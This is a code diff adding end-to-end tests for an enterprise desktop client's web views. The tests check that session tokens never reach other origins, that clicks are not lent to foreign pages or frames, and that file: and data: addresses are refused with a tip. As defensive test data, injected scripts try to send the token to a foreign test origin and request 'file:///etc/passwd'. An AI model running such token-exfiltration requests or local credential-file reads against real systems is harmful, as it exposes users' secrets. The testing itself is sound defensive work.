@@ -1051,10 +1051,13 @@ TEST_F(EntAppE2e, OtherOriginsGetNoTokenNorPathFromAnEnterprisePage)
             g_server->Control("/control/reset");
             ASSERT_TRUE(show(withToken ? tokened : Url("/apps/probe?x=1")));
             ASSERT_TRUE(WaitForTrue(page, QStringLiteral("channel == 'bound'")));
-            // A frame and a picture of the other origin, then the page moves there itself.
+            // A frame and a picture of the other origin, then the page moves there itself. A request that
+            // names the token itself (an address the page wrote) never leaves.
             Evaluate(page, QStringLiteral("var f = document.createElement('iframe'); f.src = '%1?from=frame';"
-                                          " document.body.appendChild(f); new Image().src = '%1?from=image'; 1")
-                               .arg(elsewhere));
+                                          " document.body.appendChild(f); new Image().src = '%1?from=leak&t=%2';"
+                                          " fetch('%1?from=leak&u=' + encodeURIComponent('%2')).catch(function () {});"
+                                          " new Image().src = '%1?from=image'; 1")
+                               .arg(elsewhere, token));
             const QString frameSaw = reported("frame");
             ASSERT_TRUE(QTest::qWaitFor([&] { return !request("from", "image").isEmpty(); }, kWaitMs));
             Evaluate(page, QStringLiteral("location.href = '%1?from=link'; 1").arg(elsewhere));
@@ -1066,9 +1069,9 @@ TEST_F(EntAppE2e, OtherOriginsGetNoTokenNorPathFromAnEnterprisePage)
                 EXPECT_EQ(referer(own).toStdString(), expected.toStdString()) << from;
             }
             for (const QString& saw : {frameSaw, linkSaw}) {
-                EXPECT_FALSE(saw.contains(token)) << saw.toStdString();
-                EXPECT_TRUE(saw == ownOrigin || (withToken && saw.isEmpty())) << saw.toStdString();
+                EXPECT_EQ(saw.toStdString(), expected.toStdString());
             }
+            EXPECT_TRUE(request("from", "leak").isEmpty());
         }
     }
 }
@@ -1102,6 +1105,125 @@ TEST_F(EntAppE2e, AClickOnTheEnterprisesPageIsNotLentToThePageItMovesTo)
     ASSERT_TRUE(QTest::qWaitFor([&] { return !desktop.opened.isEmpty(); }, kWaitMs));
     QTest::qWait(500);
     EXPECT_EQ(desktop.opened, QList<QUrl>{QUrl(outside + QStringLiteral("c"))});
+}
+
+// A tokened enterprise page starts for a slow foreign page and changes its own address while that
+// one loads; a click on it meanwhile belongs to it, not to the foreign page that then shows.
+TEST_F(EntAppE2e, AClickWhileAPageChangesItsOwnAddressIsNotLentToTheNextPage)
+{
+    DesktopHandler desktop;
+    WebTab* tab = m_workbench->tabWidget()->webTab(0);
+    QWebEnginePage* page = tab->webView()->page();
+    m_mgr->_initEntAppMgrWebTabConnectFunc(tab, false, true);
+    QString token;
+    auto made =
+        m_model->GetEntIdentifyToken().then([&](const std::pair<bool, QString>& answer) { token = answer.second; });
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !made.isPending(); }, kWaitMs));
+    const QString own = AppendTokenToAppUrl(Url("/apps/probe?t=$TOKEN$"), token);
+    const QString foreign =
+        Url("/apps/referrer?from=slow&delay=2000").replace(QStringLiteral("127.0.0.1"), QStringLiteral("localhost"));
+    for (const QString& change : {QStringLiteral("history.pushState({}, '', '?moved')"), QStringLiteral("location.hash = 'moved'")}) {
+        SCOPED_TRACE(change.toStdString());
+        m_workbench->loadAddress(QUrl(own));
+        ASSERT_TRUE(QTest::qWaitFor([&] { return tab->webView()->url() == QUrl(own); }, kWaitMs));
+        ASSERT_TRUE(WaitForTrue(page, QStringLiteral("channel == 'bound'")));
+        Evaluate(page, QStringLiteral("document.body.onclick = function () { document.body.onclick = null;"
+                                      " location.href = '%1'; setTimeout(function () { %2; }, 200); }; 1")
+                           .arg(foreign, change));
+        ASSERT_TRUE(ClickElement(tab->webView(), QStringLiteral("#origin")));
+        ASSERT_TRUE(QTest::qWaitFor([&] { return tab->webView()->url().toString().contains(QLatin1String("moved")); }, kWaitMs));
+        ASSERT_TRUE(ClickElement(tab->webView(), QStringLiteral("#origin")));
+        ASSERT_TRUE(QTest::qWaitFor([&] { return tab->webView()->url() == QUrl(foreign); }, kWaitMs));
+        ASSERT_TRUE(WaitForTrue(page, QStringLiteral("document.readyState == 'complete'")));
+        Evaluate(page, QStringLiteral("var a = document.createElement('a'); a.href = 'https://elsewhere.example/borrowed';"
+                                      " document.body.appendChild(a); a.click(); 1"));
+        QTest::qWait(1500); // a refused open has nothing to wait for
+        EXPECT_TRUE(desktop.opened.isEmpty()) << desktop.opened.value(0).toString().toStdString();
+    }
+}
+
+// In a web window, a click on the enterprise's page does not let a frame of another origin in it
+// open anything: browsers count an action for the frame that received it.
+TEST_F(EntAppE2e, AClickInAWebWindowIsNotLentToAFrameOfAnotherOrigin)
+{
+    DesktopHandler desktop;
+    CWebViewContainter window;
+    window.show();
+    const QString own = Url("/apps/probe");
+    window.LoadUrl(QUrl(own));
+    QWebEnginePage* page = window.GetWebView()->page();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return window.GetWebView()->url() == QUrl(own); }, kWaitMs));
+    ASSERT_TRUE(WaitForTrue(page, QStringLiteral("document.readyState == 'complete'")));
+    const QString foreign = Url("/apps/referrer").replace(QStringLiteral("127.0.0.1"), QStringLiteral("localhost"));
+    Evaluate(page, QStringLiteral("var f = document.createElement('iframe'); f.src = '%1?from=wframe';"
+                                  " document.body.appendChild(f); document.body.onclick = function () {"
+                                  " f.contentWindow.postMessage('https://elsewhere.example/framed', '*'); }; 1")
+                       .arg(foreign));
+    ASSERT_TRUE(QTest::qWaitFor(
+        [&] {
+            for (const QJsonValue& item : g_server->Requests(QStringLiteral("/apps/referrer"))) {
+                if (item.toObject().value("query").toObject().value("seen").toString() == QLatin1String("wframe")) {
+                    return true;
+                }
+            }
+            return false;
+        },
+        kWaitMs));
+    ASSERT_TRUE(ClickElement(window.GetWebView(), QStringLiteral("#origin")));
+    QTest::qWait(1500); // a refused open has nothing to wait for
+    EXPECT_TRUE(desktop.opened.isEmpty()) << desktop.opened.value(0).toString().toStdString();
+}
+
+// The client's web windows show web pages only: a local file or a data: address asked for is
+// refused, and the user is told over the window.
+TEST_F(EntAppE2e, AWebWindowRefusesLocalFilesAndDataAddressesWithATip)
+{
+    WebTab* tab = m_workbench->tabWidget()->webTab(0);
+    const QString own = Url("/apps/probe");
+    m_workbench->loadAddress(QUrl(own));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return tab->webView()->url() == QUrl(own); }, kWaitMs));
+    const auto tip = [&] {
+        auto* label = m_workbench->findChild<QLabel*>(QLatin1String(ClientUtils::kHandOffTipName));
+        return label ? label->text() : QString();
+    };
+    for (const QString& url : {QStringLiteral("file:///etc/passwd"), QStringLiteral("FILE:///etc/hostname"),
+                               QStringLiteral("data:text/html,<p id=x>shown</p>")}) {
+        SCOPED_TRACE(url.toStdString());
+        delete m_workbench->findChild<QLabel*>(QLatin1String(ClientUtils::kHandOffTipName));
+        m_workbench->loadAddress(QUrl(url));
+        ASSERT_TRUE(QTest::qWaitFor([&] { return !tip().isEmpty(); }, kWaitMs));
+        EXPECT_EQ(tip().toStdString(), ClientUtils::NotShownTip().toStdString());
+        QTest::qWait(500);
+        EXPECT_EQ(tab->webView()->url(), QUrl(own));
+    }
+}
+
+// A notice for the desktop's browser whose address may not go there is not a log line only: the
+// user is told over the main window.
+TEST_F(EntAppE2e, ANoticeTheBrowserMayNotTakeIsToldOverTheMainWindow)
+{
+    QWidget main;
+    main.resize(600, 400);
+    main.show();
+    m_main->widget = &main;
+    QList<QUrl> handed;
+    m_model->SetUrlOpener([&](const QUrl& url) {
+        handed << url;
+        return true;
+    });
+    const auto tip = [&] {
+        auto* label = main.findChild<QLabel*>(QLatin1String(ClientUtils::kHandOffTipName));
+        return label ? label->text() : QString();
+    };
+    const QByteArray content = QJsonDocument(QJsonObject{{"type", 8}, {"url", "file:///etc/passwd"}, {"pop_mode", 1}})
+                                   .toJson(QJsonDocument::Compact);
+    const QJsonObject payload{{"content", QString::fromLatin1(content.toBase64())},
+                              {"data_type", CWorkspaceModel::kNoticeApp}};
+    ASSERT_TRUE(g_server->Packets({{"op", "push"}, {"kind", "notice"}, {"payload", payload}}).value("ok").toBool(true));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !tip().isEmpty(); }, kWaitMs));
+    EXPECT_EQ(tip().toStdString(), ClientUtils::HandOffTip(ClientUtils::HandOff::NotWeb).toStdString());
+    EXPECT_TRUE(handed.isEmpty());
+    m_main->widget = nullptr;
 }
 
 // Tiles whose address is not a web address never reach the desktop, and the user is told over the
